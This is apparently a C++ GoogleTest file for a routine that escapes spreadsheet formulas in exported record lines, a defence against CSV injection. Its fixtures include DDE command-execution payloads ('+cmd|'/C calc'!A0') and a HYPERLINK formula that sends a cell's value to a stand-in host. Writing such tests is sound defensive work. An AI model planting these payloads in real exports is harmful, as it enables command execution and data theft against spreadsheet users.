#include "capture/formulaescape.h"

#include "qstringprinter.h"

#include <gtest/gtest.h>

namespace vintrel {
namespace {

struct EscapeCase {
    const char* name;
    QString value;    // as the record pass cut it
    QString written;  // as the file holds it with formulas escaped
};

// What a spreadsheet would run gets the quote; what it reads as a number or plain text does not;
// and the quote comes off again to give the value cut, whatever the value.
TEST(FormulaEscape, QuotesWhatASpreadsheetWouldRunAndTakesItBackOff)
{
    const EscapeCase cases[] = {
        {"a formula", "=1+1", "'=1+1"},
        {"a link that sends a cell away", "=HYPERLINK(\"http://h.example/?\"&A1;\"点击\")",
         "'=HYPERLINK(\"http://h.example/?\"&A1;\"点击\")"},
        {"a function by @", "@SUM(A1:A9)", "'@SUM(A1:A9)"},
        {"plus before a call", "+cmd|'/C calc'!A0", "'+cmd|'/C calc'!A0"},
        {"minus before a call", "-2+3+cmd|'/C calc'!A0", "'-2+3+cmd|'/C calc'!A0"},
        {"a tab first", "\t=1", "'\t=1"},
        {"a carriage return first", "\r=1", "'\r=1"},
        {"a sign alone", "+", "'+"},
        {"an at sign alone", "@", "'@"},
        {"an equals sign alone", "=", "'="},
        {"a negative number", "-5", "-5"},
        {"a positive number", "+5", "+5"},
        {"a decimal", "-3.5", "-3.5"},
        {"a percentage", "-3.5%", "-3.5%"},
        {"a point first", "+.5", "+.5"},
        {"a point last", "-5.", "-5."},
        {"a telephone number with its country", "+8613800138000", "+8613800138000"},
        {"a telephone number with dashes", "+86-138-0013", "'+86-138-0013"},
        {"thousands, their comma a semicolon", "+1;000", "'+1;000"},
        {"a number with its unit", "-5元", "'-5元"},
        {"an exponent", "-1e5", "'-1e5"},
        {"two points", "-3.5.1", "'-3.5.1"},
        {"two percent signs", "-5%%", "'-5%%"},
        {"a sign and a point", "-.", "'-."},
        {"a sign and a percent sign", "-%", "'-%"},
        {"a double sign", "--5", "'--5"},
        {"a dash for nothing", "-", "-"},
        {"dashes for nothing", "---", "---"},
        {"empty", "", ""},
        {"text", "张三", "张三"},
        {"a sign inside", "a=1", "a=1"},
        {"a full-width equals sign", "＝1+1", "＝1+1"},
        {"a quote of its own before plain text", "'abc", "'abc"},
        {"a quote of its own before a number", "'-5", "'-5"},
        {"a quote of its own before a formula", "'=x", "''=x"},
        {"quotes of its own before a formula", "''@x", "'''@x"},
    };
    for (const EscapeCase& c : cases) {
        SCOPED_TRACE(c.name);
        EXPECT_EQ(withFormulaEscape(c.value), c.written);
        EXPECT_EQ(needsFormulaEscape(c.value), c.written != c.value);
        EXPECT_EQ(withoutFormulaEscape(c.written).toString(), c.value);
    }
}

struct LinesCase {
    const char* name;
    QString lines;
    QString written;
};

// Each value of each record line, the empty line of a page without records and the empty value
// after a record's last comma included; the lines read back give the values cut.
TEST(FormulaEscape, EscapesEveryValueOfRecordLines)
{
    const LinesCase cases[] = {
        {"no text", "", ""},
        {"one value", "=1", "'=1"},
        {"values of a line", "张三,=1+1,-5,@x,", "张三,'=1+1,-5,'@x,"},
        {"first and last values", "+x,a,-y", "'+x,a,'-y"},
        {"lines", "=a,b\r\n-c,-3.5%\r\n", "'=a,b\r\n'-c,-3.5%\r\n"},
        {"an empty line between", "=a\r\n\r\n@b", "'=a\r\n\r\n'@b"},
        {"a carriage return inside a line", "\r=a,b", "'\r=a,b"},
    };
    for (const LinesCase& c : cases) {
        SCOPED_TRACE(c.name);
        EXPECT_EQ(withFormulasEscaped(c.lines), c.written);
        QStringList readBack;
        for (const QStringView line : QStringView(c.written).split(QStringLiteral("\r\n")))
            readBack.append(withoutFormulaEscapes(line));
        EXPECT_EQ(readBack.join(QStringLiteral("\r\n")), c.lines);
    }
}

}  // namespace
}  // namespace vintrel
